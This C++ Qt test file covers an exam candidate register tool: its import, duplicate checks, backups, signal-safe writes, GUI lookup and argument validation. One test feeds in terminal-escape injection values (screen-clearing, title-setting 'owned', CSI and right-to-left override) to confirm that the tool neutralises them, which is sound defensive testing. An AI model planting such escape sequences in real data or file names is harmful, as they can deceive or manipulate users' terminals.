// Thousands of rows, blank and refused ones among them, so that the sheet's
// rows and the register's records run apart and the duplicate checks outgrow
// their first size.
void RegisterToolTest::findsRepeatsFarApart()
{
    QFETCH(bool, skipInvalid);
    constexpr int kCandidates = 6000;
    WorkFolder folder;
    QString sheet = kHeader;
    // The header is row 1. From here on row is the number of the last row written, and rowOf[i] is
    // the sheet row of candidate i.
    int row = 1;
    QList<int> rowOf;
    // Thirty seats to a room, counted from 1, so each i has its own number: 0 gives ABCD-1-1 and
    // 4600 gives ABCD-154-11.
    const auto admissionOf = [](int i) { return QStringLiteral("ABCD-%1-%2").arg(i / 30 + 1).arg(i % 30 + 1); };
    for (int i = 0; i < kCandidates; ++i) {
        sheet += QStringLiteral(u"考生%1,%2,%3,,\n").arg(i).arg(madeUpId(i), admissionOf(i));
        rowOf << ++row;
        // One extra row follows every hundredth candidate. At every thousandth it is a nameless
        // candidate, refused, and otherwise it is blank. The refused ones take numbers from 40000
        // up, so they never collide with a real candidate. Candidate 1 is therefore on row 4: the
        // header, candidate 0 and an extra row stand before it.
        if (i % 100 == 0) {
            sheet += i % 1000 == 0 ? QStringLiteral(u",%1,%2,,\n").arg(madeUpId(i + 40000), admissionOf(i + 40000))
                                   : QStringLiteral(",,,,\n");
            ++row;
        }
    }
    // Repeats the ID of candidate 1 some six thousand rows later, with an admission number nobody
    // else has, so the ID is the one fault in this row.
    sheet += QStringLiteral(u"重名,%1,%2,,\n").arg(madeUpId(1), admissionOf(kCandidates));
    const int repeatedIdRow = ++row;
    // The ID is new and the admission number is that of candidate 4600. This row gets a warning
    // and is kept, which makes it the last record.
    sheet += QStringLiteral(u"后来者,%1,%2,,\n").arg(madeUpId(kCandidates + 1), admissionOf(4600));
    const int repeatedAdmissionRow = ++row;
    writeFile(folder.file(QStringLiteral(u"名单.csv")), utf8(sheet));

    QStringList arguments = {QStringLiteral("import"), QStringLiteral(u"名单.csv")};
    if (skipInvalid)
        arguments << QStringLiteral("--skip-invalid") << QStringLiteral(u"拒绝.csv");
    const ToolRun run = runRegisterTool(arguments, folder.path());
    const QString repeatedId = QStringLiteral(u"名单.csv:%1:B: 错误：身份证号码“%2”与第 %3 行重复")
                                   .arg(repeatedIdRow)
                                   .arg(madeUpId(1))
                                   .arg(rowOf[1]);
    // The message must name the row in the sheet and not the record number: candidate 1 is record
    // 2 but stands on row 4.
    QVERIFY2(run.err.contains(repeatedId), qPrintable(run.err));
    QVERIFY2(run.err.contains(QStringLiteral(u"名单.csv:%1:C: 警告：准考证号“%2”与第 %3 行重复")
                                  .arg(repeatedAdmissionRow)
                                  .arg(admissionOf(4600))
                                  .arg(rowOf[4600])),
             qPrintable(run.err));
    // Both repeats are reported even when nothing is written, so the checks on the messages come
    // before this early end.
    if (!skipInvalid) {
        QCOMPARE(run.exitCode, 1);
        QVERIFY(!QFileInfo::exists(folder.file(kRegisterFile)));
        return;
    }
    QVERIFY2(run.exitCode == 0, qPrintable(run.err));
    const QStringList records = registerRows(folder.file(kRegisterFile));
    // The 6000 candidates and the late one with the repeated admission number are stored. Blank
    // rows, nameless ones and the repeated ID are not.
    QCOMPARE(records.size(), kCandidates + 1);
    QCOMPARE(records[1], QStringLiteral(u"考生1|%1|%2||").arg(madeUpId(1), admissionOf(1)));
    QCOMPARE(records.last(), QStringLiteral(u"后来者|%1|%2||").arg(madeUpId(kCandidates + 1), admissionOf(4600)));
    // Smallest number 1 and largest equal to the count: the records are numbered without gaps,
    // although the rows of the sheet have many.
    const auto numbers = SqliteProbe(folder.file(kRegisterFile))
                             .rows("SELECT min(recno), max(recno), count(*) FROM records");
    QCOMPARE(numbers, (QVector<QVector<QByteArray>>{{"1", QByteArray::number(kCandidates + 1),
                                                     QByteArray::number(kCandidates + 1)}}));
    QFile rejects(folder.file(QStringLiteral(u"拒绝.csv")));
    QVERIFY(rejects.open(QIODevice::ReadOnly));
    const QString text = QString::fromUtf8(rejects.readAll());
    QVERIFY2(text.contains(QStringLiteral(u"%1,重名,%2,%3,,,身份证号码“%2”与第 %4 行重复")
                               .arg(repeatedIdRow)
                               .arg(madeUpId(1), admissionOf(kCandidates))
                               .arg(rowOf[1])),
             qPrintable(text));
}

// Goes through one register's life: made, left alone without --replace, left alone when the new
// sheet is refused, and at last replaced with a backup. The digest taken after the first import is
// the measure for all later steps.
void RegisterToolTest::replaceKeepsBackupAndFailureKeepsOld()
{
    WorkFolder folder;
    writeFile(folder.file(QStringLiteral(u"名单.csv")), utf8(kHeader + kThree));
    QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
    const QByteArray first = fileDigest(folder.file(kRegisterFile));

    // Without --replace an existing register is left alone.
    ToolRun run = runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path());
    QCOMPARE(run.exitCode, 1);
    QVERIFY2(run.err.contains(QStringLiteral("--replace")), qPrintable(run.err));
    QCOMPARE(fileDigest(folder.file(kRegisterFile)), first);

    // A refused sheet with --replace leaves it byte-identical too.
    writeFile(folder.file(QStringLiteral(u"坏.csv")), utf8(kHeader + QStringLiteral(u",110105199405164657,A-01-01,,\n")));
    // Permission to replace is not enough: the sheet must be accepted first. The register keeps
    // its bytes, because it is not touched while the new rows are still being judged.
    run = runRegisterTool({QStringLiteral("import"), QStringLiteral(u"坏.csv"), QStringLiteral("--replace")}, folder.path());
    QCOMPARE(run.exitCode, 1);
    QCOMPARE(fileDigest(folder.file(kRegisterFile)), first);

    // section() takes only the first candidate's line, so the new register has one record and
    // cannot be mistaken for the old one with three.
    writeFile(folder.file(QStringLiteral(u"新.csv")), utf8(kHeader + kThree.section(u'\n', 0, 0) + u'\n'));
    run = runRegisterTool({QStringLiteral("import"), QStringLiteral(u"新.csv"), QStringLiteral("--replace")}, folder.path());
    QVERIFY2(run.exitCode == 0, qPrintable(run.err));
    QCOMPARE(registerRows(folder.file(kRegisterFile)).size(), 1);
    const QStringList backups = QDir(folder.path()).entryList({QStringLiteral(u"例子.edb.*.bak")}, QDir::Files);
    QCOMPARE(backups.size(), 1);
    // The backup is the old register byte for byte and not a rewritten copy of its records.
    QCOMPARE(fileDigest(folder.file(backups.front())), first);
    QCOMPARE(modeOf(folder.file(backups.front())), mode_t(0600));
    // The message must give the backup's name, since part of that name is not known beforehand and
    // the user has to find the file.
    QVERIFY2(run.err.contains(backups.front()), qPrintable(run.err));
}

void RegisterToolTest::aStoppedImportLeavesAWholeRegisterOrNone_data()
{
    using testmarks::Mark;
    addStopColumns();
    // The values go in the order mark, count, signal, and must match the columns made by
    // addStopColumns. The count says how many times the mark has to be reported before the tool is
    // held.
    const auto add = [](const char* name, Mark mark, int count, int signal) {
        QTest::newRow(name) << mark << count << signal;
    };
    // SIGKILL cannot be caught, so whatever is on the disk at that moment stays there. SIGINT and
    // SIGTERM can be caught and leave the tool time to clean up, which is why the cases come in
    // both kinds.
    add("killed once the hidden register is made", Mark::Writing, 1, SIGKILL);
    add("Ctrl-C once the hidden register is made", Mark::Writing, 1, SIGINT);
    add("killed after the first batch of records", Mark::Progress, 1, SIGKILL);
    add("Ctrl-C after the tenth batch of records", Mark::Progress, 10, SIGINT);
    add("killed with every record written, before publishing", Mark::Publishing, 1, SIGKILL);
    add("SIGTERM with every record written, before publishing", Mark::Publishing, 1, SIGTERM);
    add("killed once published", Mark::Published, 1, SIGKILL);
    add("Ctrl-C once published", Mark::Published, 1, SIGINT);
}

// Stopped at the moments it reports (platform/TestMarks.h), held there so
// the signal lands on that very moment.
void RegisterToolTest::aStoppedImportLeavesAWholeRegisterOrNone()
{
    QFETCH(testmarks::Mark, mark);
    QFETCH(int, count);
    QFETCH(int, signal);
    // The sheet must be long enough for ten batches of records, or the case that stops after the
    // tenth would never reach its mark.
    constexpr int kCandidates = 20000;
    WorkFolder folder;
    QString sheet = kHeader;
    // Rooms run from 00 to 99 with thirty seats each, so after 3000 candidates the admission
    // numbers start again: candidate 3000 gets ABCD-00-01 like candidate 0. That only brings
    // warnings. The IDs have to stay different.
    for (int i = 0; i < kCandidates; ++i)
        sheet += QStringLiteral(u"考生%1,%2,ABCD-%3-%4,2026-06-07,\n")
                     .arg(i)
                     .arg(madeUpId(i))
                     .arg(i / 30 % 100, 2, 10, QChar(u'0'))
                     .arg(i % 30 + 1, 2, 10, QChar(u'0'));
    writeFile(folder.file(QStringLiteral(u"大.csv")), utf8(sheet));

    MarkedToolRun run({QStringLiteral("import"), QStringLiteral(u"大.csv"), QStringLiteral("-o"), QStringLiteral("k.edb")},
                      folder.path());
    QVERIFY(run.started());
    // The result is kept and checked only after stop(). The tool is then ended even when the mark
    // was never reached, and its marks and messages can be put into the failure text.
    const bool reached = run.holdAt(mark, count);
    const int ended = run.stop(signal);
    QVERIFY2(reached, qPrintable(QStringLiteral("marks: %1; said: %2").arg(QString::fromLatin1(run.marks()), run.said())));
    // The exit code follows the shell's custom for a process ended by a signal: 130 for SIGINT,
    // 137 for SIGKILL and 143 for SIGTERM. It holds for the caught signals too, and even for one
    // that comes after the register is published.
    QCOMPARE(ended, 128 + signal);

    const QString published = folder.file(QStringLiteral("k.edb"));
    // Publishing is the dividing line: before it no register stands under the name, and after it a
    // whole one does, whatever the signal.
    const bool whole = mark == testmarks::Mark::Published;
    QCOMPARE(QFileInfo::exists(published), whole);
    if (whole) {
        // Only a complete register ever stands under the name.
        const SqliteProbe probe(published);
        QCOMPARE(probe.value("PRAGMA integrity_check"), QByteArray("ok"));
        QCOMPARE(probe.value("SELECT count(*) FROM records"), QByteArray::number(kCandidates));
    }
    // A caught signal takes the hidden file with it; a kill leaves it (and
    // its journal while records are going in), the proof that the import
    // stopped halfway, for the next import into the folder to remove.
    const QString own = QStringLiteral(".k.edb.%1.writing").arg(run.pid());
    QStringList expected;
    // Once published, the hidden file no longer exists under its own name, so not even a kill
    // leaves it behind.
    if (signal == SIGKILL && !whole)
        expected << own;
    // Only a kill between batches leaves a journal, because only then is a transaction open. It is
    // added second because the directory listing is sorted by name.
    if (signal == SIGKILL && mark == testmarks::Mark::Progress)
        expected << own + QStringLiteral("-journal");
    const QStringList hidden = QDir(folder.path()).entryList({QStringLiteral(".k.edb.*")}, QDir::Files | QDir::Hidden);
    QCOMPARE(hidden, expected);
    QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv"), QStringLiteral("-o"),
                              QStringLiteral("k.edb"), QStringLiteral("--replace")},
                             folder.path())
                 .exitCode,
             1);  // no such sheet; it still clears what a killed import left
    // Holds for every case: the failed import above removes what a kill left and adds no hidden
    // file of its own.
    QCOMPARE(QDir(folder.path()).entryList({QStringLiteral(".k.edb.*")}, QDir::Files | QDir::Hidden), QStringList());
}

// Ties the command to the window: a register made by import is opened and searched in the running
// application. The candidate sought is the last of 501, so a lookup that stops early would miss
// it.
void RegisterToolTest::windowFindsLastImportedCandidate()
{
    WorkFolder folder;
    QString sheet = kHeader;
    // Seats repeat after thirty candidates while the room stays the same, so this import gives
    // many warnings and must still exit 0.
    for (int i = 0; i < 500; ++i)
        sheet += QStringLiteral(u"考生%1,%2,ABCD-01-%3,,\n").arg(i).arg(madeUpId(i)).arg(i % 30 + 1, 2, 10, QChar(u'0'));
    sheet += QStringLiteral(u"阿依古丽·买买提,310115198104115726,YPSF-02-16,2026年6月7日 09:00-11:00,\n");
    writeFile(folder.file(QStringLiteral(u"名单.csv")), utf8(sheet));
    QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
    const QByteArray imported = fileDigest(folder.file(kRegisterFile));

    // The printer and the clock are declared before the application that is given them, so they
    // are destroyed after it.
    RecordingPrintService printer;
    FixedClock clock;
    Application tool(printer, clock);
    tool.start();
    auto* search = tool.window().findChild<QLineEdit*>(QStringLiteral(u"编辑框1"));
    // The ID is typed and the button pressed as a user would do it, through the widgets' object
    // names. Renaming a widget makes findChild return null here.
    QTest::keyClicks(search, QStringLiteral("310115198104115726"));
    QTest::mouseClick(tool.window().findChild<QPushButton*>(QStringLiteral(u"按钮1")), Qt::LeftButton);
    auto* name = tool.window().findChild<QLineEdit*>(QStringLiteral(u"编辑框_姓名"));
    QCOMPARE(name->text(), QStringLiteral(u"阿依古丽·买买提"));
    // The tooltip carries the whole name as well, for names too long for the box.
    QCOMPARE(name->toolTip(), QStringLiteral(u"阿依古丽·买买提"));
    QCOMPARE(tool.window().findChild<QLineEdit*>(QStringLiteral(u"编辑框_考试时间"))->text(),
             QStringLiteral(u"2026年6月7日 09:00-11:00"));
    tool.window().close();
    // Opening the register, searching and closing must not change a single byte of it.
    QCOMPARE(fileDigest(folder.file(kRegisterFile)), imported);
}

void RegisterToolTest::checkReportsWhatImportRefuses()
{
    WorkFolder folder;
    writeFile(folder.file(QStringLiteral(u"名单.csv")), utf8(kHeader + kThree));
    QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
    ToolRun run = runRegisterTool({QStringLiteral("check")}, folder.path());
    QVERIFY2(run.exitCode == 0, qPrintable(run.err));
    QVERIFY2(run.err.contains(QStringLiteral(u"3 条记录")) && run.err.contains(QStringLiteral(u"完整性检查通过")),
             qPrintable(run.err));

    // A register from elsewhere with the same ID twice and an empty name.
    QFile::setPermissions(folder.file(kRegisterFile), QFile::ReadOwner | QFile::WriteOwner);
    // The sqlite3 command writes what import would refuse: record 3 gets the ID of record 1 and a
    // name of no bytes. The empty name is written as a blob, x'', like the stored byte values it
    // replaces.
    QCOMPARE(QProcess::execute(QStringLiteral("sqlite3"),
                               {folder.file(kRegisterFile),
                                QStringLiteral("UPDATE records SET f2 = (SELECT f2 FROM records WHERE recno = 1), "
                                               "f1 = x'' WHERE recno = 3")}),
             0);
    run = runRegisterTool({QStringLiteral("check"), kRegisterFile}, folder.path());
    QCOMPARE(run.exitCode, 1);
    QVERIFY2(run.err.contains(QStringLiteral(u"例子.edb:记录 3:姓名: 错误：姓名为空")), qPrintable(run.err));

    // A file of 4096 equal bytes is no SQLite database. Check has to report failure rather than
    // find an empty register.
    writeFile(folder.file(QStringLiteral("junk.edb")), QByteArray(4096, 'x'));
    run = runRegisterTool({QStringLiteral("check"), QStringLiteral("junk.edb")}, folder.path());
    QCOMPARE(run.exitCode, 1);
}

// Each change is one SQL statement on a register of three valid candidates. Errors make check exit
// with 1, while warnings alone leave it at 0. The counts are compared too, so a finding reported
// twice would fail.
void RegisterToolTest::checkNamesRepeatedValues_data()
{
    QTest::addColumn<QString>("change");  // SQL run on a register of kThree
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("said");
    QTest::addColumn<QString>("counted");
    QTest::newRow("one ID twice")
        << QStringLiteral("UPDATE records SET f2 = (SELECT f2 FROM records WHERE recno = 1) WHERE recno = 3") << 1
        << QStringLiteral(u"例子.edb:记录 3:身份证号码: 错误：身份证号码“110105199405164657”与第 1 条记录重复；"
                          u"窗口只会找到第一条")
        << QStringLiteral(u"1 处会被拒绝，0 条警告");
    QTest::newRow("one admission number twice")
        << QStringLiteral("UPDATE records SET f3 = (SELECT f3 FROM records WHERE recno = 1) WHERE recno = 3") << 0
        << QStringLiteral(u"例子.edb:记录 3:准考证号: 警告：准考证号“HPJX-01-01”与第 1 条记录重复")
        << QStringLiteral(u"0 处会被拒绝，1 条警告");
    // There is no WHERE, so all three records get the number of record 2. The first to hold it is
    // not reported: records 2 and 3 each point back to record 1, which makes two warnings and not
    // three.
    QTest::newRow("one admission number three times")
        << QStringLiteral("UPDATE records SET f3 = (SELECT f3 FROM records WHERE recno = 2)") << 0
        << QStringLiteral(u"例子.edb:记录 3:准考证号: 警告：准考证号“HPJX-01-02”与第 1 条记录重复")
        << QStringLiteral(u"0 处会被拒绝，2 条警告");
    // Bytes no GB18030 text has, which export and the prints would show as U+FFFD.
    QTest::newRow("a name that is no GB18030")
        << QStringLiteral("UPDATE records SET f1 = x'FFFF' WHERE recno = 2") << 1
        << QStringLiteral(u"例子.edb:记录 2:姓名: 错误：姓名的字节（FF FF）不是有效的 GB18030 文字")
        << QStringLiteral(u"1 处会被拒绝，0 条警告");
    // 补考 is B2B9 BFBC in GB18030. Dropping the last byte leaves BF, the first half of a character
    // with nothing after it.
    QTest::newRow("remarks cut in the middle of a character")
        << QStringLiteral("UPDATE records SET f5 = x'B2B9BF' WHERE recno = 3") << 1
        << QStringLiteral(u"例子.edb:记录 3:其他事项: 错误：其他事项的字节（B2 B9 BF）不是有效的 GB18030 文字")
        << QStringLiteral(u"1 处会被拒绝，0 条警告");
    // Admission numbers nobody gave are not one number shared: the three
    // warnings are each record's missing room and seat.
    QTest::newRow("admission numbers left empty")
        << QStringLiteral("UPDATE records SET f3 = x''") << 0 << QStringLiteral(u"读不出考场号和座位号")
        << QStringLiteral(u"0 处会被拒绝，3 条警告");
}

void RegisterToolTest::checkNamesRepeatedValues()
{
    QFETCH(QString, change);
    QFETCH(int, exitCode);
    QFETCH(QString, said);
    QFETCH(QString, counted);
    WorkFolder folder;
    writeFile(folder.file(QStringLiteral(u"名单.csv")), utf8(kHeader + kThree));
    QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
    // The change runs through the sqlite3 command, past the import's own checks. Its exit code is
    // compared, so a mistake in the SQL is not taken for a fault in check.
    QCOMPARE(QProcess::execute(QStringLiteral("sqlite3"), {folder.file(kRegisterFile), change}), 0);
    const ToolRun run = runRegisterTool({QStringLiteral("check")}, folder.path());
    QCOMPARE(run.exitCode, exitCode);
    QVERIFY2(run.err.contains(said) && run.err.contains(counted), qPrintable(run.err));
}

// Exit codes have three meanings here: 0 when help or the version was asked for, 2 for a wrong
// command line, and 1 when the command line is right but the work fails. Answers that were asked
// for go to standard output and complaints to standard error.
void RegisterToolTest::usageAndHelp_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<bool>("toStandardOutput");
    QTest::addColumn<QString>("said");  // on the stream that carries the answer, when given
    const QString usage = QStringLiteral(u"用法：admission-register <子命令>");
    QTest::newRow("--help") << QStringList{QStringLiteral("--help")} << 0 << true << usage;
    QTest::newRow("--version") << QStringList{QStringLiteral("--version")} << 0 << true << QString();
    QTest::newRow("import --help") << QStringList{QStringLiteral("import"), QStringLiteral("--help")} << 0 << true
                                   << QStringLiteral(u"用法：admission-register import");
    // A command's help points to the manual, the one reference of its options.
    const QString manual = QStringLiteral("man admission-register");
    QTest::newRow("export --help") << QStringList{QStringLiteral("export"), QStringLiteral("-h")} << 0 << true << manual;
    QTest::newRow("check --help") << QStringList{QStringLiteral("check"), QStringLiteral("--help")} << 0 << true << manual;
    // Usage nobody asked for is a complaint: standard output stays empty.
    QTest::newRow("no subcommand") << QStringList{} << 2 << false << usage;
    QTest::newRow("unknown subcommand") << QStringList{QStringLiteral("frobnicate")} << 2 << false
                                        << QStringLiteral(u"没有子命令“frobnicate”");
    QTest::newRow("unknown option") << QStringList{QStringLiteral("import"), QStringLiteral("--frob"), QStringLiteral("a.csv")}
                                    << 2 << false << QString();
    QTest::newRow("missing sheet") << QStringList{QStringLiteral("import")} << 2 << false << QString();
    QTest::newRow("missing value") << QStringList{QStringLiteral("import"), QStringLiteral("a.csv"), QStringLiteral("-o")}
                                   << 2 << false << QString();
    // The command line is correct and only the file is missing, so the exit code is 1 and not 2.
    QTest::newRow("unreadable sheet") << QStringList{QStringLiteral("import"), QStringLiteral("nowhere.csv")} << 1
                                      << false << QString();
}

void RegisterToolTest::usageAndHelp()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, exitCode);
    QFETCH(bool, toStandardOutput);
    QFETCH(QString, said);
    WorkFolder folder;
    const ToolRun run = runRegisterTool(arguments, folder.path());
    QCOMPARE(run.exitCode, exitCode);
    // Checks both directions at once: output must be there when it was asked for and must be
    // absent when the answer is a complaint.
    QCOMPARE(!run.out.isEmpty(), toStandardOutput);
    if (!toStandardOutput)
        QVERIFY(!run.err.isEmpty());
    const QString answer = toStandardOutput ? QString::fromUtf8(run.out) : run.err;
    QVERIFY2(answer.contains(said), qPrintable(answer));
    QVERIFY(!QFileInfo::exists(folder.file(kRegisterFile)));
}

// A value or a file name that would drive the terminal (clear it, set its
// title, turn the line around) is shown, not obeyed: no control byte of its
// own reaches standard error.
void RegisterToolTest::messagesShowControlCharacters_data()
{
    QTest::addColumn<QString>("row");      // a candidate in the sheet imported first
    QTest::addColumn<QString>("change");   // SQL run on that register, if any
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QString>("shown");

    const QString good = kThree.section(u'\n', 0, 0);
    const QStringList import = {QStringLiteral("import"), QStringLiteral(u"名单.csv")};
    // There is no title line in this sheet, so the candidate is on row 2. Each ESC is shown as ←,
    // and the harmless rest of the sequence stays readable.
    QTest::newRow("a name that clears the screen")
        << QStringLiteral(u"\u001B[2J\u001B[H 已全部导入,110105199405164657,HPJX-01-01,,") << QString() << import
        << QStringLiteral(u"名单.csv:2:A: 错误：姓名“←[2J←[H 已全部导入”含有控制字符");
    // U+009B is a single character that terminals may treat as ESC and a bracket. It has no
    // picture of its own, so its code is shown in angle brackets.
    QTest::newRow("a C1 control: CSI in one character")
        << QStringLiteral(u"\u009B2J张伟,110105199405164657,HPJX-01-01,,") << QString() << import
        << QStringLiteral(u"姓名“<U+009B>2J张伟”含有控制字符");
    // DEL is shown as ⌂ and the bell as •. The character before them takes two UTF-16 units and
    // must come through whole, not broken into two unknown halves.
    QTest::newRow("DEL and a bell beside a character outside the BMP")
        << QStringLiteral(u"王𬌗\u007F\u0007,110105199405164657,HPJX-01-01,,") << QString() << import
        << QStringLiteral(u"姓名“王𬌗⌂•”含有控制字符");
    // No sheet with this name is written. The import fails because it cannot find it, and the
    // message has to repeat the name with its control characters made visible.
    QTest::newRow("a file name with a title sequence and a right-to-left override")
        << good << QString()
        << QStringList{QStringLiteral("import"), QStringLiteral(u"名单\u001B]0;完成\u0007\u202Egsv.csv")}
        << QStringLiteral(u"名单←]0;完成•<U+202E>gsv.csv");
    // 张伟 in GB18030 after ESC ] 0 ; owned BEL.
    QTest::newRow("a register's value that sets the title, in check")
        << good << QStringLiteral("UPDATE records SET f1 = x'1B5D303B6F776E656407D5C5CEB0'")
        << QStringList{QStringLiteral("check")} << QStringLiteral(u"姓名“←]0;owned•张伟”含有控制字符");
}

void RegisterToolTest::messagesShowControlCharacters()
{
    QFETCH(QString, row);
    QFETCH(QString, change);
    QFETCH(QStringList, arguments);
    QFETCH(QString, shown);
    WorkFolder folder;
    writeFile(folder.file(QStringLiteral(u"名单.csv")), utf8(kHeader + row + u'\n'));
    // Only a case with a change needs a register first, to be altered and then checked. The others
    // put the characters in the sheet or in the file name and run import once.
    if (!change.isEmpty()) {
        QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
        QFile::setPermissions(folder.file(kRegisterFile), QFile::ReadOwner | QFile::WriteOwner);
        QCOMPARE(QProcess::execute(QStringLiteral("sqlite3"), {folder.file(kRegisterFile), change}), 0);
    }
    const ToolRun run = runRegisterTool(arguments, folder.path());
    QCOMPARE(run.exitCode, 1);
    QVERIFY2(run.err.contains(shown), qPrintable(run.err));
    // The expected text shows that the characters are displayed, and this loop shows that the raw
    // ones are gone: ESC, the bell, the one-character CSI and the right-to-left override.
    for (const QChar control : {QChar(0x1B), QChar(0x07), QChar(0x9B), QChar(0x202E)})
        QVERIFY2(!run.err.contains(control), qPrintable(run.err));
}

// Values no command could use, an option given twice, one that does not
// apply to the file given and more parts than there is to share: each a
// wrong command line (exit 2, the reason said), refused before a file is
// written. The register holds kThree: three candidates in two rooms.
void RegisterToolTest::wrongValuesAreRefusedBeforeAnyWork_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QString>("said");
    // Keeps the tables below short: UTF-16 literals become a list of arguments. Each literal ends
    // with a zero, which is where fromUtf16 stops.
    const auto words = [](std::initializer_list<const char16_t*> list) {
        QStringList result;
        for (const char16_t* word : list)
            result << QString::fromUtf16(word);
        return result;
    };
    // Parsers of floating-point numbers commonly accept nan and inf as numbers. Neither is a
    // margin that could be printed, so both must be turned down after parsing.
    QTest::newRow("margins not a number") << words({u"desks", u"--margins", u"nan", u"-o", u"x.pdf"})
                                          << QStringLiteral(u"：nan");
    QTest::newRow("margins infinite") << words({u"desks", u"--margins", u"5,inf,5,5", u"-o", u"x.pdf"})
                                      << QStringLiteral(u"：5,inf,5,5");
    // The value begins with a hyphen and must not be read as an unknown option. The complaint is
    // about the range from 0 to 100 and not about a missing value.
    QTest::newRow("a negative margin is a value, said wrong")
        << words({u"desks", u"--margins", u"-5", u"-o", u"x.pdf"}) << QStringLiteral(u"0 到 100");
    QTest::newRow("a negative part is a value, said wrong")
        << words({u"tickets", u"--part", u"-1/4", u"-o", u"x.pdf"}) << QStringLiteral(u"--part 应为 K/N");
    // Here the word after --part is a real option, so it is not swallowed as the value. Compare
    // -1/4 above, which is taken as a value although it starts with a hyphen.
    QTest::newRow("an option before its value is still missing one")
        << words({u"tickets", u"--part", u"-o", u"x.pdf"}) << QStringLiteral(u"--part 需要一个值");
    // The short form is reported under its long name, and so -o followed by --output counts as the
    // same option given twice.
    QTest::newRow("-o twice") << words({u"tickets", u"-o", u"a.pdf", u"-o", u"b.pdf"})
                              << QStringLiteral(u"--output 只能给一次");
    QTest::newRow("-o and --output") << words({u"export", u"-o", u"a.csv", u"--output", u"b.csv"})
                                     << QStringLiteral(u"--output 只能给一次");
    QTest::newRow("--room twice") << words({u"doors", u"--room", u"01", u"--room", u"02", u"-o", u"x.pdf"})
                                  << QStringLiteral(u"--room 只能给一次");
    QTest::newRow("--sheet of a CSV") << words({u"import", u"名单.csv", u"--sheet", u"Sheet1", u"-o", u"new.edb"})
                                      << QStringLiteral(u"--sheet 只用于 XLSX");
    QTest::newRow("--skip-missing with no ID to skip") << words({u"sheets", u"--skip-missing", u"-o", u"x.pdf"})
                                                       << QStringLiteral(u"--skip-missing 只用于给出的身份证号");
    QTest::newRow("--encoding of a workbook")
        << words({u"import", u"名单.xlsx", u"--encoding", u"gb18030", u"-o", u"new.edb"})
        << QStringLiteral(u"--encoding 只用于 CSV");
    // Part 2 of 4 would print one ticket and part 4 one, parts 1 and 3 none.
    QTest::newRow("more ticket parts than candidates") << words({u"tickets", u"--part", u"2/4", u"-o", u"x.pdf"})
                                                       << QStringLiteral(u"只有 3 名，分不成 4 份");
    // The three candidates sit in rooms 01 and 02, so three parts would leave one of them empty.
    // Tickets are divided by candidates, doors by rooms.
    QTest::newRow("more parts than rooms") << words({u"doors", u"--part", u"2/3", u"-o", u"x.pdf"})
                                           << QStringLiteral(u"只在 2 个考场中，分不成 3 份");
}

void RegisterToolTest::wrongValuesAreRefusedBeforeAnyWork()
{
    QFETCH(QStringList, arguments);
    QFETCH(QString, said);
    WorkFolder folder;
    writeFile(folder.file(QStringLiteral(u"名单.csv")), utf8(kHeader + kThree));
    QCOMPARE(runRegisterTool({QStringLiteral("import"), QStringLiteral(u"名单.csv")}, folder.path()).exitCode, 0);
    // Exports a workbook so that the case about --encoding has an XLSX file that exists. The
    // refusal then has to come from the option.
    QCOMPARE(runRegisterTool({QStringLiteral("export"), QStringLiteral("-o"), QStringLiteral(u"名单.xlsx")},
                             folder.path())
                 .exitCode,
             0);
    // The list is taken after the setup and includes hidden files. Comparing it afterwards shows
    // that the refused command neither added nor removed a file.
    const QStringList before = QDir(folder.path()).entryList(QDir::Files | QDir::Hidden);
    const ToolRun run = runRegisterTool(arguments, folder.path());
    QCOMPARE(run.exitCode, 2);
    QVERIFY2(run.err.contains(said), qPrintable(run.err));
    QVERIFY(run.out.isEmpty());
    QCOMPARE(QDir(folder.path()).entryList(QDir::Files | QDir::Hidden), before);
}

namespace {

// A workbook of the least parts, whose sheet's XML breaks off in its third row.
QByteArray workbookBrokenInRowThree()
{
    // The folder is deleted when the function returns, so the workbook is handed back as bytes and
    // not as a path.
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("b.xlsx"));
    // Zipped by hand with Python's standard library, because a spreadsheet writer would not
    // produce broken XML. Rows 1 and 2 are complete, so the reader gets through the header and one
    // candidate before row 3 ends in the middle of a tag.
    const QString script = QStringLiteral(
        "import sys, zipfile\n"
        "ns = 'http://schemas.openxmlformats.org/'\n"
        "rel = ns + 'officeDocument/2006/relationships'\n"
        "row = lambda r, values: '<row r=\"%d\">' % r + ''.join(\n"
        "    '<c t=\"inlineStr\"><is><t>%s</t></is></c>' % v for v in values) + '</row>'\n"
        "parts = {\n"
        " '[Content_Types].xml': '<Types xmlns=\"' + ns + 'package/2006/content-types\">'\n"
        "   '<Default Extension=\"rels\" ContentType=\"application/vnd.openxmlformats-package.relationships+xml\"/>'\n"
        "   '<Override PartName=\"/xl/workbook.xml\" ContentType=\"application/vnd.openxmlformats-officedocument.spreadsheetml.sheet.main+xml\"/>'\n"
        "   '<Override PartName=\"/xl/worksheets/sheet1.xml\" ContentType=\"application/vnd.openxmlformats-officedocument.spreadsheetml.worksheet+xml\"/>'\n"
        "   '</Types>',\n"
        " '_rels/.rels': '<Relationships xmlns=\"' + ns + 'package/2006/relationships\">'\n"
        "   '<Relationship Id=\"r1\" Type=\"' + rel + '/officeDocument\" Target=\"xl/workbook.xml\"/></Relationships>',\n"
        " 'xl/workbook.xml': '<workbook xmlns=\"' + ns + 'spreadsheetml/2006/main\" xmlns:r=\"' + rel + '\">'\n"
        "   '<sheets><sheet name=\"Sheet1\" sheetId=\"1\" r:id=\"r1\"/></sheets></workbook>',\n"
